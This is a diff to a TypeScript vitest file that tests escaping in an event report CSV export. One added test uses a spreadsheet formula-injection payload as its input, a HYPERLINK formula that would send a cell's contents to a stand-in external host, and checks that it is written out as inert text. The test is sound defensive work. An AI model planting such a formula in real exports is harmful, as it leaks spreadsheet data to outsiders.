@@ -1,7 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import type { JournalEntry, PrintStatus, SaleEntry } from '../journal/journal_entries';
 import { type AnyEventDoc, entryDoc, type FaixaDoc, impressaoDoc } from './event_docs';
-import { conflictKey, rangeRefusal, roundFigures } from './event_figures';
+import { conflictKey, rangeRefusal, roundFigures, type SellerRound } from './event_figures';
 import { eventReportCsv, eventReportText } from './event_report';
 import { eventLine } from './event_texts';
 
@@ -162,6 +162,16 @@ describe('the event’s round', () => {
         '3;ana;Vendedor 1;2;7;17,50;sim\r\n' +
         '3;bia;Vendedor 2;1;20;50,00;não\r\n',
     );
+    // A seller's name that a spreadsheet would run is written as text, as in the device's own CSV.
+    const named = (nome: string) => ({
+      ...figures,
+      vendedores: [{ ...(figures.vendedores[0] as SellerRound), vendedor: '@x', nome }],
+    });
+    expect(eventReportCsv(named('=HYPERLINK("http://x.example/?"&A1,"Clique")'))).toBe(
+      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada\r\n' +
+        `3;'@x;"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")";2;7;17,50;sim\r\n`,
+    );
+    expect(eventReportCsv(named('-2+3'))).toContain(";'-2+3;");
   });
 });
 
